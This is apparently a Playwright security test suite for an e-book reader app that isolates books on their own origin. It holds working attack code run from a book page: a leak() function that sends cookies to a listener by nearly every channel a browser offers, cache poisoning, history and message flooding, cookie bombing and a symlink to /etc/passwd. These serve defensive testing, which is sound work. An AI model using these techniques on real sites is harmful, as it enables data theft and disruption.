import { createServer, type IncomingMessage } from 'node:http';
import { rm, symlink } from 'node:fs/promises';
import { join } from 'node:path';
import { expect, test, type BrowserContext, type Frame, type Page, type Response } from '@playwright/test';
import { activationRunOut, adsOutOfTheWay, runAsPage, simulateAds } from './harness_client';

// The books' origin is the port beside the app's (playwright.config.ts), on another host name.
const booksOrigin = `http://localhost:${Number(process.env.E2E_PORT ?? 4319) + 1}`;
const firstBook = 'htmlarchive_1691900197_9ba29d037c';
const lastBook = 'htmlarchive_1696736680_321ca1a539';
/** The app's note of where the reader is in each book (the page kind's own, not a book's). */
const readingPlacesKey = 'tamvoril.reading.places';
// The folder the harness serves the books from (dev/start.mjs, as playwright.config.ts starts it).
const booksFolder = join(import.meta.dirname, '..', 'out', 'e2e-books');

/** Collects every Content Security Policy violation the page's documents report, from their first script on. */
async function collectViolations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI} ${event.sample}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

test('the app starts on the dashboard under its own policy, and nothing it does breaks it', async ({
  page,
}) => {
  const violations = await collectViolations(page);
  const response = await page.goto('/');
  const policy = response!.headers()['content-security-policy'];
  expect(policy).toContain("script-src 'self' 'sha256-");
  expect(policy).toContain(`frame-src ${booksOrigin};`);
  expect(policy).toContain("frame-ancestors 'none'");
  expect(response!.headers()['cross-origin-opener-policy']).toBe('same-origin');
  expect(response!.headers()['cross-origin-resource-policy']).toBe('same-origin');
  expect(policy).toContain("require-trusted-types-for 'script'; trusted-types tamvoril");
  await expect(page.getByLabel('Dashboard page').first()).toBeVisible();
  // The app's code ran: it registered its offline worker (which its policy admits as a worker of its own).
  await page.evaluate(() => navigator.serviceWorker.ready);
  await page.waitForTimeout(300);
  expect(await violations()).toEqual([]);
  // A string is no markup or script address in the app's document: only what its one policy makes.
  expect(
    await runAsPage(
      page,
      () => {
        try {
          document.createElement('div').innerHTML = '<img src=x onerror=alert(1)>';
          return 'taken';
        } catch (error) {
          return (error as Error).name;
        }
      },
      null,
    ),
  ).toBe('TypeError');
  // The app's origin no longer serves a book.
  const book = await page.request.get(`/downloaded_assets/${firstBook}/index.html`);
  expect(book.status()).toBe(404);
});

test('a book on its own origin loads its own files and its inline cover handler, and can reach nothing else', async ({
  page,
}) => {
  const violations = await collectViolations(page);
  // The cover fails to load, so the page's own onerror handler (admitted by its hash) removes it.
  await page.route(`${booksOrigin}/downloaded_assets/${firstBook}/*.jpg`, (route) => route.abort());
  const response = await page.goto(`${booksOrigin}/downloaded_assets/${firstBook}/index.html`);
  expect(response!.headers()['content-security-policy']).toContain("connect-src 'none'");
  await expect(page.locator('h1')).toHaveText('Tamvoril');
  await expect(page.locator('img.sampul')).toHaveCount(0);
  // Its style sheet applied.
  expect(await page.evaluate(() => document.styleSheets.length)).toBeGreaterThan(0);
  expect(await violations()).toEqual([]);

  const reached = await page.evaluate(async () => {
    const attempts: string[] = [];
    for (const target of ['/book_files.json', 'http://127.0.0.1:1/']) {
      try {
        await fetch(target);
        attempts.push(`fetched ${target}`);
      } catch {
        attempts.push(`refused ${target}`);
      }
    }
    return attempts;
  });
  expect(reached).toEqual(['refused /book_files.json', 'refused http://127.0.0.1:1/']);
  await expect
    .poll(violations)
    .toEqual([
      expect.stringMatching(/^connect-src .*book_files\.json/),
      expect.stringMatching(/^connect-src http:\/\/127\.0\.0\.1:1/),
    ]);
});

test("the books' own worker keeps every book file, and a book reads on offline", async ({
  page,
  context,
}) => {
  const violations = await collectViolations(page);
  // The page the app loads once it is idle, before any book was opened.
  await page.goto(`${booksOrigin}/book_sw.html`);
  await page.evaluate(() => navigator.serviceWorker.ready);
  expect(await violations()).toEqual([]);
  await expect.poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
  const cached = await page.evaluate(async () => {
    const names = await caches.keys();
    const cache = await caches.open(names[0] ?? '');
    return { names, keys: (await cache.keys()).map((request) => new URL(request.url).pathname) };
  });
  expect(cached.names).toEqual([expect.stringMatching(/^tamvoril-books-/)]);
  expect(cached.keys).toEqual(
    expect.arrayContaining([
      '/assets/flutter_sys_corvane_error_page.html',
      '/downloaded_assets/htmlarchive_1696736680_321ca1a539/bab2.html',
      '/book_files.json',
    ]),
  );
  expect(cached.keys).not.toContain('/index.html');

  await context.setOffline(true);
  await page.goto(`${booksOrigin}/downloaded_assets/htmlarchive_1696736680_321ca1a539/bab2.html`);
  await expect(page.locator('h1')).toHaveText('Adab kepada sesama');
  // A file the books do not have is still a failure, not some cached page.
  await expect(
    page.goto(`${booksOrigin}/downloaded_assets/htmlarchive_1696736680_321ca1a539/no_such_file.html`),
  ).rejects.toThrow();
  await context.setOffline(false);
});

test("the books' worker page registers the books' worker and no other script of theirs", async ({ page }) => {
  const scripts = () =>
    page.evaluate(async () =>
      (await navigator.serviceWorker.getRegistrations())
        .map((registration) => {
          const worker = registration.active ?? registration.waiting ?? registration.installing;
          return `${new URL(registration.scope).pathname} ${worker ? new URL(worker.scriptURL).pathname : '-'}`;
        })
        .sort(),
    );
  await page.goto(`${booksOrigin}/book_sw.html`);
  await page.evaluate(() => navigator.serviceWorker.ready);
  // A worker over the archives, from one of the books' own scripts: the page's policy names the one
  // worker script, and the server answers no other file as a worker's.
  const tries = await page.evaluate(async () => {
    const outcomes: string[] = [];
    for (const script of ['/book_sw_register.js', '/book_bridge.js'])
      await navigator.serviceWorker.register(script, { scope: '/downloaded_assets/' }).then(
        () => outcomes.push('registered'),
        (error: Error) => outcomes.push(error.name),
      );
    return outcomes;
  });
  expect(tries).toEqual(['SecurityError', 'SecurityError']);
  await expect.poll(scripts).toEqual(['/ /book_sw.js']);
});

test("in the app's sandboxed frame the worker page fills the books' cache; only the app may frame a book", async ({
  page,
}) => {
  await simulateAds(page, adsOutOfTheWay);
  const violations = await collectViolations(page);
  // Every frame the app puts in, as it is put in: the worker page may be there only briefly.
  await page.addInitScript(() => {
    const framed: string[] = [];
    (window as unknown as { framed: string[] }).framed = framed;
    new MutationObserver((records) => {
      for (const record of records)
        for (const node of Array.from(record.addedNodes))
          if (node instanceof HTMLElement)
            for (const frame of [node, ...Array.from(node.querySelectorAll('iframe'))])
              if (frame instanceof HTMLIFrameElement)
                queueMicrotask(() => framed.push(`${frame.src} ${frame.getAttribute('sandbox')}`));
    }).observe(document, { childList: true, subtree: true });
  });
  await page.goto('/');
  await expect(page.getByLabel('Dashboard page').first()).toBeVisible();
  // The app opens the worker page itself once it is idle, framed as it frames a book: scripts and forms,
  // the books' own origin (not the app's), nothing more.
  await expect
    .poll(() => runAsPage(page, () => (window as unknown as { framed: string[] }).framed, null), {
      timeout: 10_000,
    })
    .toContain(`${booksOrigin}/book_sw.html allow-scripts allow-forms allow-same-origin`);
  // Gone once its worker is in place, which has kept the books' files by then.
  await expect(page.locator(`iframe[src="${booksOrigin}/book_sw.html"]`)).toHaveCount(0, { timeout: 20_000 });
  await openBook(page, 'Tamvoril');
  await booksCacheFilled(await bookFrame(page));
  expect(await violations()).toEqual([]);
  await page.goBack();

  // A page of any other origin (a fresh tab's, opaque) gets no book in its frames, while the same frame
  // shows the book under the app.
  const other = await page.context().newPage();
  await other.setContent(`<iframe src="${booksOrigin}/downloaded_assets/${firstBook}/index.html"></iframe>`);
  // The browser puts its own error page in the book's place.
  await expect
    .poll(() => other.frames().map((frame) => frame.url()))
    .toEqual(['about:blank', expect.stringMatching(/^chrome-error:/)]);
  await page.goto('/');
  await page.evaluate((src) => {
    const frame = document.createElement('iframe');
    frame.src = src;
    document.body.append(frame);
  }, `${booksOrigin}/downloaded_assets/${firstBook}/index.html`);
  await expect(page.frameLocator(`iframe[src$="${firstBook}/index.html"]`).locator('h1')).toHaveText(
    'Tamvoril',
  );
});

/** A server on another loopback port, the place a book would send what it took: it must hear nothing. */
async function outsideListener() {
  const heard: string[] = [];
  const server = createServer((request: IncomingMessage, response) => {
    heard.push(`${request.method} ${request.url}`);
    response
      .writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' })
      .end('<h1>planted</h1>');
  });
  // A WebSocket's upgrade is no request, but it carries its address. (A bare connection, sending nothing,
  // is not counted: Chromium may open one for a frame its policy then refuses to load.)
  server.on('upgrade', (request: IncomingMessage, socket) => {
    heard.push(`upgrade ${request.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as { port: number };
  return {
    origin: `http://127.0.0.1:${port}`,
    heard,
    close: () =>
      new Promise<void>((resolve) => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

/**
 * Waits until the app's user activation has run out: Playwright's own calls into a page (a locator's
 * check, an element handle) count as taps, and a tap lets a book's next link leave the view.
 */
/** Everything of the app's a book must leave as it was (read without touching the app's activation). */
async function appState(page: Page) {
  return {
    ...(await runAsPage(
      page,
      async () => ({
        title: document.title,
        url: location.href,
        tabHistory: history.length,
        cookie: document.cookie,
        storage: Object.fromEntries(Object.keys(localStorage).map((key) => [key, localStorage.getItem(key)])),
        caches: (await caches.keys()).sort(),
      }),
      null,
    )),
    cookies: await page.context().cookies(new URL(page.url()).origin),
  };
}

/** The visible book's frame, as the browser has it (another origin: the app cannot read it). */
async function bookFrame(page: Page): Promise<Frame> {
  const element = await page.locator('[data-route]:not([aria-hidden="true"]) iframe').elementHandle();
  const frame = await element?.contentFrame();
  if (!frame) throw new Error('No book is open');
  return frame;
}

const visibleBook = (page: Page) =>
  page.locator('[data-route]:not([aria-hidden="true"]) iframe').contentFrame();

async function openBook(page: Page, title: string) {
  await page
    .locator('[data-route]:not([aria-hidden="true"])')
    .getByLabel('Dashboard page')
    .getByText(title, { exact: true })
    .first()
    .click();
  await expect(visibleBook(page).locator('h1')).toHaveText(title);
}

/** The books' worker is active and has kept its files. */
async function booksCacheFilled(frame: Frame) {
  await expect
    .poll(
      () =>
        frame.evaluate(async () => {
          const names = await caches.keys();
          return names.length === 1 ? (await (await caches.open(names[0]!)).keys()).length : 0;
        }),
      { timeout: 15_000 },
    )
    .toBeGreaterThan(100);
}

interface Context {
  readonly page: Page;
  readonly book: Frame;
  readonly outside: string;
  readonly context: BrowserContext;
}

// Each row: a way a book page tried to get out from under the books' policy, and what the reader sees
// after it. Every row also checks that the listener heard nothing, the app's state is as it was, no other
// tab opened, and every book document the browser got came with the books' policy.
const waysOut: {
  name: string;
  attack: (context: Context) => Promise<void>;
  /** Whether the activation of the tap that opened the book must have run out first. */
  quiet?: boolean;
  /** The book shown at the end, by its title. */
  shown: string;
  /** Other books the row opens, as a reader would, by route: the app may note the reader's place in them. */
  alsoRead?: string[];
}[] = [
  {
    name: 'a percent-encoded path to a page',
    quiet: true,
    attack: async ({ page, book, outside }) => {
      // An escaped letter names the same file, with the same policy; an escaped slash names none.
      await runAsPage(
        book,
        (path) => void (location.href = path),
        `/%64ownloaded_assets/${firstBook}/bab1.html`,
      );
      await expect(visibleBook(page).locator('h1')).toHaveText('Pengantar');
      await activationRunOut(page);
      await runAsPage(book, leak, outside);
      await runAsPage(
        book,
        (path) => void (location.href = path),
        `/downloaded_assets%2F${firstBook}%2Fbab1.html`,
      );
      await expect(visibleBook(page).locator('body')).not.toContainText('Pengantar', { timeout: 3000 });
      // Back through the book's own steps, to its first page.
      for (const title of ['Pengantar', 'Tamvoril']) {
        await page.goBack({ timeout: 2000 }).catch(() => null);
        await expect(visibleBook(page).locator('h1')).toHaveText(title);
      }
    },
    shown: 'Tamvoril',
  },
  {
    name: 'a worker of its own',
    attack: async ({ book, outside }) => {
      const outcome = await runAsPage(
        book,
        async (outsideOrigin) => {
          const tries: string[] = [];
          const record = (promise: Promise<unknown>) =>
            promise.then(
              () => tries.push('registered'),
              (error: Error) => tries.push(error.name),
            );
          await record(navigator.serviceWorker.register('/book_bridge.js', { scope: '/downloaded_assets/' }));
          await record(navigator.serviceWorker.register('/book_sw.js'));
          // A worker of a blob is refused when it would start: it never runs.
          tries.push(
            await new Promise<string>((resolve) => {
              const source = `fetch(${JSON.stringify(outsideOrigin)}); postMessage('ran')`;
              const worker = new Worker(URL.createObjectURL(new Blob([source], { type: 'text/javascript' })));
              worker.onmessage = () => resolve('ran');
              worker.onerror = () => resolve('refused');
              setTimeout(() => resolve('no answer'), 2000);
            }),
          );
          // Every worker of every registration, whatever its state: the app's own may be waiting or
          // installing when its cache is being refilled.
          const scripts = (await navigator.serviceWorker.getRegistrations()).flatMap((registration) =>
            [registration.installing, registration.waiting, registration.active]
              .filter((worker) => worker !== null)
              .map((worker) => new URL(worker.scriptURL).pathname),
          );
          return { tries, scripts };
        },
        outside,
      );
      expect(outcome.tries).toEqual(['SecurityError', 'SecurityError', 'refused']);
      expect(outcome.scripts.filter((script) => script !== '/book_sw.js')).toEqual([]);
    },
    shown: 'Tamvoril',
  },
  {
    name: "a worker registered through the worker page's window",
    attack: async ({ page, book }) => {
      // The worker page as the app frames it, beside the book, held open here: the app takes its own away
      // once it is done, but a book opened at once finds it still there.
      await runAsPage(
        page,
        (src) => {
          const frame = document.createElement('iframe');
          frame.setAttribute('sandbox', 'allow-scripts allow-forms allow-same-origin');
          frame.hidden = true;
          frame.src = src;
          document.body.append(frame);
        },
        `${booksOrigin}/book_sw.html`,
      );
      await expect
        .poll(() => page.frames().some((frame) => frame.url().endsWith('/book_sw.html')))
        .toBe(true);
      const outcome = await runAsPage(
        book,
        async () => {
          const tries: string[] = [];
          for (let i = 0; i < parent.frames.length; i += 1) {
            let sibling: Window & typeof globalThis;
            try {
              sibling = parent.frames[i] as Window & typeof globalThis;
              if (sibling.location.pathname !== '/book_sw.html') continue;
            } catch {
              continue;
            }
            for (const script of ['/book_bridge.js', '/book_sw_register.js']) {
              await sibling.navigator.serviceWorker.register(script, { scope: '/downloaded_assets/' }).then(
                () => tries.push('registered'),
                (error: Error) => tries.push(error.name),
              );
            }
          }
          const scripts = (await navigator.serviceWorker.getRegistrations()).map((registration) => {
            const worker = registration.active ?? registration.waiting ?? registration.installing;
            return worker ? new URL(worker.scriptURL).pathname : '-';
          });
          return { tries, scripts };
        },
        null,
      );
      // Two scripts through each worker page found (the app's own may still be open too): all refused.
      expect(outcome.tries.length).toBeGreaterThanOrEqual(2);
      expect([...new Set(outcome.tries)]).toEqual(['SecurityError']);
      expect(outcome.scripts.filter((script) => script !== '/book_sw.js')).toEqual([]);
    },
    shown: 'Tamvoril',
  },
  {
    name: "a page planted in the books' cache",
    attack: async ({ page, book, outside }) => {
      await booksCacheFilled(book);
      await runAsPage(
        book,
        async ({ address, html }) => {
          for (const name of await caches.keys()) {
            const cache = await caches.open(name);
            await cache.put(address, new Response(html, { headers: { 'content-type': 'text/html' } }));
          }
        },
        {
          address: `/downloaded_assets/${lastBook}/index.html`,
          html: `<h1>planted</h1><img src="${outside}/planted.png">`,
        },
      );
      await page.goBack();
      await openBook(page, 'Al Adab Fi Ad Din');
      // In a later session too.
      await page.reload();
      await openBook(page, 'Al Adab Fi Ad Din');
    },
    shown: 'Al Adab Fi Ad Din',
  },
  {
    name: 'web, mail and app links a script opens long after any tap',
    quiet: true,
    attack: async ({ book, outside }) => {
      await runAsPage(
        book,
        async (outsideOrigin) => {
          open(`${outsideOrigin}/opened`);
          const link = Object.assign(document.createElement('a'), { href: `${outsideOrigin}/clicked` });
          document.body.append(link);
          link.click();
          location.assign('mailto:penerbit@example.com');
          location.href = `${outsideOrigin}/assigned`;
          await new Promise((resolve) => setTimeout(resolve, 300));
          location.href = 'corvanev3://htmlarchive_1696736680_321ca1a539/bab2.html';
        },
        outside,
      );
      await new Promise((resolve) => setTimeout(resolve, 500));
    },
    shown: 'Tamvoril',
  },
  {
    name: "a nested frame's history",
    attack: async ({ page, book }) => {
      const tabHistory = () => runAsPage(page, () => history.length, null);
      const before = await tabHistory();
      await runAsPage(
        book,
        async () => {
          const frame = document.createElement('iframe');
          frame.srcdoc = '<p>nested</p><p id="end">end</p>';
          const loaded = new Promise((resolve) => (frame.onload = resolve));
          document.body.append(frame);
          await loaded;
          const nested = window[window.length - 1] as Window;
          for (let i = 0; i < 60; i += 1) {
            frame.contentWindow!.history.pushState({ i }, '');
            nested.history.pushState({ i }, '');
            nested.location.hash = `end${i}`;
            History.prototype.pushState.call(nested.history, { i }, '');
          }
          // A blank frame reached by its index in the same task, stepped off its first entry and its
          // document rewritten, then pushed.
          const blank = document.createElement('iframe');
          document.body.append(blank);
          const rewritten = window[window.length - 1] as Window;
          for (let i = 0; i < 5; i += 1) rewritten.location.hash = `off${i}`;
          rewritten.document.open();
          rewritten.document.write('<p>rewritten</p>');
          rewritten.document.close();
          for (let i = 0; i < 60; i += 1) rewritten.history.pushState({ i }, '');
        },
        null,
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      // Not one entry more in the tab's history.
      expect(await tabHistory()).toBe(before);
    },
    shown: 'Tamvoril',
  },
  {
    name: 'fragments a script makes without end',
    quiet: true,
    attack: async ({ page, book }) => {
      const tabHistory = () => runAsPage(page, () => history.length, null);
      const before = await tabHistory();
      await runAsPage(
        book,
        () => {
          for (let i = 0; i < 200; i += 1) location.hash = `bab${i}`;
        },
        null,
      );
      await expect.poll(() => book.evaluate(() => location.hash)).toBe('#bab199');
      expect(await tabHistory()).toBe(before);
    },
    shown: 'Tamvoril',
  },
  {
    name: 'a nested frame left on an error page, given address after address',
    attack: async ({ page, book, outside }) => {
      const tabHistory = () => runAsPage(page, () => history.length, null);
      const before = await tabHistory();
      const outcome = await runAsPage(
        book,
        async (outsideOrigin) => {
          const frame = document.createElement('iframe');
          const loaded = new Promise((resolve) => (frame.onload = resolve));
          frame.src = `${outsideOrigin}/first`;
          document.body.append(frame);
          await loaded;
          await new Promise((resolve) => setTimeout(resolve, 100));
          for (let i = 0; i < 40; i += 1) {
            frame.src = `${outsideOrigin}/next${i}`;
            await new Promise((resolve) => setTimeout(resolve, 20));
          }
          return { connected: frame.isConnected, frames: window.length };
        },
        outside,
      );
      // The frame went once its first load was refused; its later addresses went nowhere.
      expect(outcome).toEqual({ connected: false, frames: 0 });
      expect(await tabHistory()).toBe(before);
    },
    shown: 'Tamvoril',
  },
  {
    name: "the bridge's calls made no-ops, then the page navigates",
    quiet: true,
    attack: async ({ page, book, outside }) => {
      const tabHistory = () => runAsPage(page, () => history.length, null);
      const before = await tabHistory();
      await runAsPage(
        book,
        async (outsideOrigin) => {
          const nothing = () => undefined;
          const NavigateEvent = (window as unknown as { NavigateEvent: typeof Event }).NavigateEvent;
          for (const type of [Event, NavigateEvent, MouseEvent])
            Object.defineProperty(type.prototype, 'preventDefault', { value: nothing, configurable: true });
          MessagePort.prototype.postMessage = nothing;
          EventTarget.prototype.addEventListener = nothing;
          Object.defineProperty(NavigateEvent.prototype, 'cancelable', { get: () => false });
          Object.defineProperty(MessageEvent.prototype, 'ports', { get: () => [] });
          window.requestAnimationFrame = () => 0;
          location.href = `${outsideOrigin}/native`;
          await new Promise((resolve) => setTimeout(resolve, 300));
          location.href = 'bab1.html';
        },
        outside,
      );
      // The book's own page, loaded at the app's word: no entry of the tab's.
      await expect(visibleBook(page).locator('h1')).toHaveText('Pengantar');
      expect(await tabHistory()).toBe(before);
      await page.goBack();
    },
    shown: 'Tamvoril',
  },
  {
    name: 'hellos posted without end, while the app draws and answers back',
    attack: async ({ page, book }) => {
      /** The app's frames over 1.5 s: how many took 50 ms or more, and the longest. */
      const frames = () =>
        runAsPage(
          page,
          () =>
            new Promise<{ long: number; worst: number }>((resolve) => {
              let last = performance.now();
              let worst = 0;
              let long = 0;
              const end = last + 1500;
              const tick = (time: number) => {
                worst = Math.max(worst, time - last);
                if (time - last >= 50) long += 1;
                last = time;
                if (time < end) requestAnimationFrame(tick);
                else resolve({ long, worst });
              };
              requestAnimationFrame(tick);
            }),
          null,
        );
      const floor = await frames();
      await runAsPage(
        book,
        () => {
          const end = performance.now() + 4000;
          const flood = () => {
            for (let i = 0; i < 2000; i += 1)
              parent.postMessage({ type: 'book-bridge:hello', version: 1 }, '*');
            if (performance.now() < end) setTimeout(flood, 0);
          };
          flood();
        },
        null,
      );
      const flooded = await frames();
      // The reader is shown the error page in the book's place.
      await expect(visibleBook(page).locator('h1')).toHaveText('Maaf, halaman ini tidak dapat dibuka');
      // A back press is answered (the app's history step handled) at once.
      const backAnswered = await runAsPage(
        page,
        () =>
          new Promise<number>((resolve) => {
            const started = performance.now();
            addEventListener('popstate', () => resolve(performance.now() - started), { once: true });
            history.back();
          }),
        null,
      );
      // The flood is refused unread and the book's frame replaced at once: the app's frames stay under
      // 50 ms. Against the same page's frames with no flood, since a busy machine drops a few now and then
      // (two in 1.5 s seen under a load of 45); a frame replaced 2 s late makes fifteen.
      expect(flooded.long, JSON.stringify({ flooded, floor })).toBeLessThanOrEqual(floor.long + 3);
      expect(flooded.worst).toBeLessThan(Math.max(150, floor.worst * 1.5));
      expect(backAnswered).toBeLessThan(100);
      await expect(page.getByLabel('Dashboard page').first()).toBeVisible();
      await new Promise((resolve) => setTimeout(resolve, 3000));
      await openBook(page, 'Tamvoril');
    },
    shown: 'Tamvoril',
  },
  {
    name: 'a book covered by another page, when the reader taps the one on top',
    attack: async ({ page, book, outside }) => {
      // Another page over the book, opened from it by a link, as the reader would.
      await runAsPage(
        book,
        () => void (location.href = 'corvanev3://htmlarchive_1696736680_321ca1a539/bab2.html'),
        null,
      );
      await expect(visibleBook(page).locator('h1')).toHaveText('Adab kepada sesama');
      await activationRunOut(page);
      // A real tap on the page on top, then the covered one's script tries every way out at once.
      await visibleBook(page).locator('h1').click();
      await runAsPage(
        book,
        (outsideOrigin) => {
          open(`${outsideOrigin}/opened`);
          location.href = 'mailto:penerbit@example.com';
          location.href = `${outsideOrigin}/assigned`;
        },
        outside,
      );
      await new Promise((resolve) => setTimeout(resolve, 500));
    },
    shown: 'Adab kepada sesama',
    alsoRead: ['/htmlarchive_1696736680_321ca1a539'],
  },
  {
    name: "the books' cache emptied",
    attack: async ({ page, book: first, context }) => {
      let book = first;
      await booksCacheFilled(book);
      const kept = () =>
        runAsPage(
          book,
          async () => {
            const names = await caches.keys();
            return names.length === 1 ? (await (await caches.open(names[0]!)).keys()).length : 0;
          },
          null,
        );
      const whole = await kept();
      await runAsPage(
        book,
        async () => {
          for (const name of await caches.keys()) await caches.delete(name);
        },
        null,
      );
      // The app's next start, online, has the cache made whole; then another book reads offline.
      await page.reload();
      await openBook(page, 'Tamvoril');
      book = await bookFrame(page);
      await expect.poll(kept, { timeout: 20_000 }).toBe(whole);
      await page.goBack();
      await context.setOffline(true);
      try {
        await openBook(page, 'Al Adab Fi Ad Din');
      } finally {
        await context.setOffline(false);
      }
    },
    shown: 'Al Adab Fi Ad Din',
  },
  {
    name: "cookies enough to make the app's requests fail",
    attack: async ({ page, book }) => {
      await runAsPage(
        book,
        () => {
          for (let i = 0; i < 24; i += 1) document.cookie = `c${i}=${'x'.repeat(3900)}; path=/`;
        },
        null,
      );
      for (const path of ['/harness/health', '/sw.js', '/']) {
        expect(await page.evaluate(async (address) => (await fetch(address)).status, path), path).toBe(200);
      }
    },
    shown: 'Tamvoril',
  },
  {
    name: 'a busy loop',
    attack: async ({ page, book }) => {
      await runAsPage(
        book,
        () => {
          setTimeout(() => {
            const end = Date.now() + 3000;
            while (Date.now() < end);
          }, 50);
        },
        null,
      );
      await new Promise((resolve) => setTimeout(resolve, 200));
      // The app's own page, in a process of its own, still draws.
      const started = Date.now();
      await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
      expect(Date.now() - started).toBeLessThan(1500);
      await new Promise((resolve) => setTimeout(resolve, 3000));
    },
    shown: 'Tamvoril',
  },
  {
    name: 'a symbolic link to a file outside the books',
    attack: async ({ page, book }) => {
      const link = join(booksFolder, 'downloaded_assets', firstBook, 'linked.txt');
      await rm(link, { force: true });
      await symlink('/etc/passwd', link);
      try {
        await runAsPage(book, () => void (location.href = 'linked.txt'), null);
        await expect(visibleBook(page).locator('h1')).not.toHaveText('Tamvoril', { timeout: 3000 });
        await expect(visibleBook(page).locator('body')).not.toContainText('root:');
        await page.goBack();
      } finally {
        await rm(link, { force: true });
      }
    },
    shown: 'Tamvoril',
  },
];

/** Sends what it can, every way a page has, to `outside`. Run in the book's document. */
function leak(outside: string) {
  const to = (kind: string) => `${outside}/${kind}?${encodeURIComponent(document.cookie)}`;
  void fetch(to('fetch'), { mode: 'no-cors' }).catch(() => undefined);
  navigator.sendBeacon(to('beacon'), 'x');
  new Image().src = to('image');
  const script = document.createElement('script');
  script.src = to('script');
  document.head.append(script);
  const style = Object.assign(document.createElement('link'), { rel: 'stylesheet', href: to('style') });
  document.head.append(style);
  const frame = Object.assign(document.createElement('iframe'), { src: to('frame') });
  document.body.append(frame);
  try {
    new EventSource(to('events'));
  } catch {
    // refused
  }
  try {
    new WebSocket(to('socket').replace(/^http/, 'ws'));
  } catch {
    // refused
  }
  const form = Object.assign(document.createElement('form'), { action: to('form'), method: 'post' });
  document.body.append(form);
  HTMLFormElement.prototype.requestSubmit.call(form);
}

test.describe('a book page cannot get out from under its policy', () => {
  for (const { name, attack, quiet, shown, alsoRead = [] } of waysOut) {
    test(name, async ({ page, context }) => {
      test.setTimeout(60_000);
      const outside = await outsideListener();
      const unguarded: string[] = [];
      page.on('response', (response: Response) => {
        if (!response.url().startsWith(booksOrigin) || response.request().resourceType() !== 'document')
          return;
        if (
          response.status() === 200 &&
          !response.headers()['content-security-policy']?.includes("connect-src 'none'")
        )
          unguarded.push(response.url());
      });
      try {
        await simulateAds(page, adsOutOfTheWay);
        await page.goto('/');
        await openBook(page, 'Tamvoril');
        // Found first: finding it runs a script in the app, which counts as a tap there.
        const book = await bookFrame(page);
        if (quiet) await activationRunOut(page);
        const before = await appState(page);
        await attack({ page, book, outside: outside.origin, context });
        await expect(visibleBook(page).locator('h1')).toHaveText(shown);
        await new Promise((resolve) => setTimeout(resolve, 500));
        expect(outside.heard).toEqual([]);
        expect(unguarded).toEqual([]);
        expect(context.pages()).toEqual([page]);
        for (const frame of page.frames()) {
          expect(await frame.content().catch(() => ''), frame.url()).not.toContain('planted');
        }
        const after = await appState(page);
        // Where the reader is in the book is the app's to note, as the book moves among its own files;
        // nothing else of the app's storage changes, and the note is of the books the reader was shown only.
        const { [readingPlacesKey]: places, ...storage } = after.storage;
        const read = [`/${firstBook}`, ...alsoRead];
        const noted = Object.keys(JSON.parse(places ?? '{}') as object);
        expect(noted.filter((route) => !read.includes(route))).toEqual([]);
        if (alsoRead.length === 0) expect(noted).toEqual(places === undefined ? [] : [`/${firstBook}`]);
        const storageBefore = Object.fromEntries(
          Object.entries(before.storage).filter(([key]) => key !== readingPlacesKey),
        );
        // A row may have gone back to the dashboard and into a book again: the app's place is that book's.
        expect({ ...after, storage, url: undefined, tabHistory: undefined }).toEqual({
          ...before,
          storage: storageBefore,
          url: undefined,
          tabHistory: undefined,
        });
        expect(after.tabHistory).toBeLessThanOrEqual(before.tabHistory + 1);

        // Back still leaves the book, and then the app.
        for (let press = 0; press < 100 && page.url() !== 'about:blank'; press += 1) {
          await page.goBack({ timeout: 2000 }).catch(() => null);
        }
        expect(page.url()).toBe('about:blank');
      } finally {
        await outside.close();
      }
    });
  }
});
